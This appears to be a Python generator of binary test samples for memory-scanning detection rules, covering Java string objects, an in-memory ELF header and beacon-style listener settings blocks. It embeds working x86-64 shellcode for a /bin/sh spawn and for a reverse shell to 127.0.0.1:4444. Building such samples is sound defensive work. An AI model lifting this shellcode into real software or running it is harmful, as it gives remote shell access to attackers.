#!/usr/bin/env python3
"""Writes the binary samples of the rules that look at memory structures
rather than text: Java string objects as a live JVM lays them out, x86-64
shellcode, and an ELF image at a page start. Run from this directory after
changing one; the samples are kept in git so the rules test needs no JVM.

A Java string's value array (compressed class pointers, the default):
8-byte mark word (unlocked: low bits 001), 4-byte class word, 4-byte length,
then the Latin-1 bytes, padded to 8. Objects of one class's constants sit
a few hundred bytes apart, with other objects between them."""

import os
import random
import struct

HERE = os.path.dirname(os.path.abspath(__file__))
rng = random.Random(8)


def noise(n):
    return bytes(rng.randrange(256) for _ in range(n))


def jstring(text):
    body = text.encode("latin-1")
    obj = struct.pack("<QII", 0x1, 0x6848, len(body)) + body
    return obj + b"\0" * (-len(obj) % 8)


def heap(*texts):
    out = noise(512)
    for t in texts:
        out += jstring(t) + noise(rng.randrange(64, 400))
    return out


def write(name, data):
    with open(os.path.join(HERE, "samples", name + ".sample"), "wb") as f:
        f.write(data)



# execve("/bin/sh"): xor esi,esi; push rsi; movabs rdi,"/bin//sh"; push rdi;
# push rsp; pop rdi; push 59; pop rax; cdq; syscall
EXECVE = bytes.fromhex("4831f65648bf2f62696e2f2f736857545f6a3b58990f05")
write("KVO_Shellcode_X64_Execve_Binsh", noise(300) + EXECVE + noise(300))
# socket, connect to 127.0.0.1:4444, dup2 loop over 2..0, execve /bin/sh
REVERSE = bytes.fromhex(
    "6a29589 96a025f6a015e0f05489748b90200115c7f00000151"
    "4889e66a105a6a2a580f056a035e48ffce6a21580f0575f6"
    "6a3b589948bb2f62696e2f736800534889e752574889e60f05".replace(" ", ""))
write("KVO_Shellcode_X64_Reverse_Shell", noise(200) + REVERSE + noise(200))

# An x86-64 ET_DYN header with one executable PT_LOAD, at the second page.
ehdr = (b"\x7fELF" + bytes([2, 1, 1, 0]) + b"\0" * 8 +
        struct.pack("<HHIQQQIHHHHHH", 3, 0x3E, 1, 0x1040, 64, 0, 0, 64, 56, 2, 64, 0, 0))
phdrs = (struct.pack("<IIQQQQQQ", 1, 4, 0, 0, 0, 0x1000, 0x1000, 0x1000) +
         struct.pack("<IIQQQQQQ", 1, 5, 0x1000, 0x1000, 0x1000, 0x2000, 0x2000, 0x1000))
page = ehdr + phdrs
write("KVO_ELF_Image_In_Anonymous_Memory", noise(4096) + page + noise(8192 - len(page)))

# Beacon settings blocks of other listener kinds than the text sample's
# HTTP: HTTPS (8) in clear, SMB (2) XOR-encoded with 0x2e. Type, port, sleep.
def beacon(kind, port, sleep, key):
    block = struct.pack(">HHHH HHHH HHHI".replace(" ", ""), 1, 1, 2, kind, 2, 1, 2, port, 3, 2, 4, sleep)
    return bytes(b ^ key for b in block)


rng = random.Random(9)  # noise of their own: the samples above stay as they are
write("KVO_Tool_Beacon_Config.https", noise(256) + beacon(8, 443, 60000, 0) + noise(256))
write("KVO_Tool_Beacon_Config.smb_x2e", noise(256) + beacon(2, 0, 5000, 0x2E) + noise(256))
